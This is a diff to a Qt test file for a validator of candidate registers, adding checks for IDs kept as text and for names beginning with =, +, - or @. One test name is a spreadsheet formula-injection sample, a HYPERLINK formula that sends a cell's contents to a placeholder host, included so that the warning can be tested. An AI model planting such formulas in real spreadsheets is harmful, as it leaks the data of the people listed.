@@ -107,7 +107,8 @@ QString shown(const Finding& finding)
                                          "FullWidthFolded", "LowercaseX", "NotEighteenCharacters",
                                          "BadCheckCharacter", "ImpossibleBirthDate", "NoRoomOrSeat",
                                          "DateNotShowable", "RepeatedInSheet", "RepeatedInRegister", "FormulaError",
-                                         "NeverCalculated"};
+                                         "NeverCalculated", "StartsLikeFormula", "ApostropheRemoved",
+                                         "FormulaTextUnwrapped"};
     QString line = QStringLiteral("%1 %2 %3")
                        .arg(QLatin1String(finding.severity == Severity::Refusal ? "refused" : "warned"),
                             QLatin1String(kColumns[static_cast<int>(finding.column)]),
@@ -193,6 +194,33 @@ private slots:
             {u"refused name NotGb18030 “张"_qs + QChar(0xD800) + u"”"_qs});
         row("control character inside", {u"张伟"_qs, id, u"HPJX-01-01"_qs, {}, u"第一行\n第二行"_qs},
             {u"refused remarks ControlCharacter “第一行\n第二行”"_qs});
+        // The ways a spreadsheet is made to keep an ID as text.
+        row("ID after an apostrophe", {u"张伟"_qs, u"'"_qs + id, u"HPJX-01-01"_qs, {}, {}},
+            {u"warned id ApostropheRemoved “110105199405164657”"_qs}, u"张伟|110105199405164657|HPJX-01-01||"_qs);
+        row("ID as a formula giving its text", {u"张伟"_qs, u" =\""_qs + id + u"\""_qs, u"HPJX-01-01"_qs, {}, {}},
+            {u"warned id FormulaTextUnwrapped “110105199405164657”"_qs}, u"张伟|110105199405164657|HPJX-01-01||"_qs);
+        row("ID as a formula with a small x", {u"黄丽"_qs, u"=\"11010519491231002x\""_qs, u"XHJY-01-08"_qs, {}, {}},
+            {u"warned id FormulaTextUnwrapped “11010519491231002x”"_qs, u"warned id LowercaseX “11010519491231002X”"_qs},
+            u"黄丽|11010519491231002X|XHJY-01-08||"_qs);
+        row("short ID after an apostrophe", {u"张伟"_qs, u"'"_qs + id.left(17), u"HPJX-01-01"_qs, {}, {}},
+            {u"warned id ApostropheRemoved “11010519940516465”"_qs,
+             u"refused id NotEighteenCharacters 17 “11010519940516465”"_qs});
+        row("an apostrophe alone is no ID", {u"张伟"_qs, u"'"_qs, u"HPJX-01-01"_qs, {}, {}},
+            {u"refused id NotEighteenCharacters 1 “'”"_qs});
+        row("quotes without = are no formula", {u"张伟"_qs, u"\""_qs + id + u"\""_qs, u"HPJX-01-01"_qs, {}, {}},
+            {u"refused id NotEighteenCharacters 20 “\""_qs + id + u"\"”"_qs});
+        // A name a spreadsheet would run as a formula is kept, with a word.
+        row("name beginning with =", {u"=HYPERLINK(\"http://x/?\"&B6,\"点击\")"_qs, id, u"HPJX-01-01"_qs, {}, {}},
+            {u"warned name StartsLikeFormula “=HYPERLINK(\"http://x/?\"&B6,\"点击\")”"_qs},
+            u"=HYPERLINK(\"http://x/?\"&B6,\"点击\")|110105199405164657|HPJX-01-01||"_qs);
+        row("name beginning with +", {u"+1"_qs, id, u"HPJX-01-01"_qs, {}, {}}, {u"warned name StartsLikeFormula “+1”"_qs},
+            u"+1|110105199405164657|HPJX-01-01||"_qs);
+        row("name beginning with -", {u"-张伟"_qs, id, u"HPJX-01-01"_qs, {}, {}},
+            {u"warned name StartsLikeFormula “-张伟”"_qs}, u"-张伟|110105199405164657|HPJX-01-01||"_qs);
+        row("name beginning with @", {u"@x"_qs, id, u"HPJX-01-01"_qs, {}, {}}, {u"warned name StartsLikeFormula “@x”"_qs},
+            u"@x|110105199405164657|HPJX-01-01||"_qs);
+        row("= inside a name, - as a remark", {u"张=伟"_qs, id, u"HPJX-01-01"_qs, {}, u"-"_qs}, {},
+            u"张=伟|110105199405164657|HPJX-01-01||-"_qs);
     }
     void checksACandidate()
     {
